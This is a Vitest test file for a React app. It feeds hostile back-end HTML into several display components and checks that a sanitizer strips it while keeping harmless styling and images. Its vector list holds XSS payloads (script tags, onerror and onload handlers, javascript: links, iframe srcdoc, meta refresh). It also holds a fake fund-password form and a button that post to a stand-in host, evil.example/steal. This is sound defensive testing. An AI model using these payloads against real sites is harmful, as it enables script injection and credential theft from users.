/*
 * Feeds back-end HTML through the popup dialog, the alert frame, the message detail and the
 * activity page, and checks that hostile parts vanish while harmless styling and pictures stay.
 * The vectors are crossed with the consumers: a consumer's first function builds the element, its
 * second finds the shadow root or frame body once rendered, and the same assertions run on that
 * root. A second check puts the vectors through the announcement preview line, where they may
 * leave text but no elements. Local storage and the window flag outlive a render, so both are
 * cleared after a test.
 */
import { render } from '@testing-library/react';
import type { ReactElement } from 'react';
import { MemoryRouter, Route, Routes } from 'react-router';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { useActivePageStore } from '../../stores';
import { AnnouncementIframe } from '../../widgets/safe-html';
import ActivePage from './active/ActivePage';
import { PopupSwiper } from './home/PopupSwiper';
import { AnnouncementItem } from './messages/AnnouncementItem';
import MsgDetailPage from './msg-detail/MsgDetailPage';
import { MSG_CONTENT_KEY } from './msg-content';

/** Hostile HTML as the back end might send it, each setting window.__pwned if it ever ran. */
const vectors: [string, string][] = [
  ['script', '<script>window.__pwned=1</script>'],
  ['img onerror', '<img src="x" onerror="window.__pwned=1">'],
  ['svg onload', '<svg onload="window.__pwned=1"><circle r="1"/></svg>'],
  ['javascript: link', '<a href="javascript:window.__pwned=1">点</a>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  ['object', '<object data="javascript:window.__pwned=1"></object>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=1">'],
  ['base', '<base href="https://evil.example/">'],
  ['style block', '<style>body{display:none}</style>'],
  [
    'form asking for the fund password',
    '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password" placeholder="请输入资金密码"><button>提交</button></form>',
  ],
  ['formaction button', '<button formaction="https://evil.example/steal" type="submit">确定</button>'],
  [
    'loose controls',
    '<select name="s"><option>一</option></select><textarea name="t">说明</textarea><input type="image" src="https://img.example/b.png"><div contenteditable="true">输入</div>',
  ],
];

/**
 * The attribute selectors catch what the tag names miss: the contenteditable div of "loose
 * controls" matches no listed tag.
 */
const FORM_CONTROLS =
  'form, input, button, select, option, textarea, datalist, output, [action], [formaction], [form], [contenteditable]';

/**
 * Goes in front of each vector, so a cleaner that simply emptied the content would fail as well.
 */
const KEPT = '<p style="color: red">正文</p><img src="https://img.example/a.png">';

/** Where each consumer puts the content, and the root that shows it. */
const consumers: [string, (html: string) => ReactElement, () => ParentNode][] = [
  [
    'the popup dialog',
    (html) => (
      <PopupSwiper
        popups={[{ title: '弹窗', content: html }]}
        walk={{ visible: true, current: 0, confirmed: 0 }}
        onShow={() => {}}
        onConfirm={() => {}}
      />
    ),
    () => document.querySelector('[data-safe-html]')!.shadowRoot!,
  ],
  [
    'the alert frame',
    (html) => <AnnouncementIframe text={html} />,
    () => (document.querySelector('iframe') as HTMLIFrameElement).contentDocument!.body,
  ],
  [
    'the message detail',
    (html) => {
      // The page reads this key while it first renders, so it has to be stored before the element
      // is handed to render.
      localStorage.setItem(MSG_CONTENT_KEY, html);
      return (
        <MemoryRouter>
          <MsgDetailPage />
        </MemoryRouter>
      );
    },
    () => document.querySelector('[data-safe-html]')!.shadowRoot!,
  ],
  [
    'the activity page',
    (html) => {
      // The key "1" is the id in the route entry below; the two must stay equal for the page to
      // find this content.
      useActivePageStore.setState({ activePageDetailMap: { '1': { title: '活动', content: html } } });
      return (
        <MemoryRouter initialEntries={['/active/1']}>
          <Routes>
            <Route path="/active/:activeId" element={<ActivePage />} />
          </Routes>
        </MemoryRouter>
      );
    },
    () => document.querySelector('[data-safe-html]')!.shadowRoot!,
  ],
];

/**
 * Undefined as long as no payload ran; the cast is there because Window declares no such property.
 */
const pwned = () => (window as unknown as { __pwned?: number }).__pwned;

beforeEach(() => {
  // The activity page reloads its detail; the kept copy is what is checked here.
  useActivePageStore.setState({ getActivePageDetail: () => new Promise(() => {}) });
});

afterEach(() => {
  localStorage.clear();
  // Without this, one payload that ran would also fail the tests after it.
  delete (window as unknown as { __pwned?: number }).__pwned;
});

describe('back-end HTML in every place that shows it', () => {
  describe.each(consumers)('%s', (_place, show, root) => {
    it.each(vectors)('drops %s and keeps styles and pictures', (_vector, hostile) => {
      // Read before rendering: the "style block" vector would turn this value into "none" if its
      // rule reached the app's own document.
      const appStyleBefore = getComputedStyle(document.body).display;
      render(show(`${KEPT}${hostile}`));
      // Looked up after render, since the shadow root and the frame body do not exist earlier.
      const shown = root();
      expect(shown.querySelector('script, iframe, object, embed, meta, base')).toBeNull();
      expect(shown.querySelector('[onerror], [onload]')).toBeNull();
      expect(shown.querySelector('a[href^="javascript"]')).toBeNull();
      expect(shown.querySelector(FORM_CONTROLS)).toBeNull();
      expect(shown.querySelector('p')?.getAttribute('style')).toBe('color: red');
      // querySelector returns the first match and the kept markup comes first, so the "img
      // onerror" picture with src "x" is not the one compared.
      expect(shown.querySelector('img')?.getAttribute('src')).toBe('https://img.example/a.png');
      expect(pwned()).toBeUndefined();
      expect(getComputedStyle(document.body).display).toBe(appStyleBefore);
    });
  });

  it.each(vectors)('shows only text of %s in the announcement preview line', (_vector, hostile) => {
    render(
      <AnnouncementItem
        item={{ contentId: 1, title: '公告', createTime: 't', content: `<b>维护</b>${hostile}` }}
        onClick={() => {}}
      />,
    );
    const preview = document.querySelector('[class*="summary"]')!;
    // The harmless b tag has to go too: the line holds a text node and no element.
    expect(preview.children).toHaveLength(0);
    // Anchored at the start alone, because a vector with text of its own, such as the link, may
    // leave it behind the kept word.
    expect(preview.textContent).toMatch(/^维护/);
    expect(pwned()).toBeUndefined();
  });
});
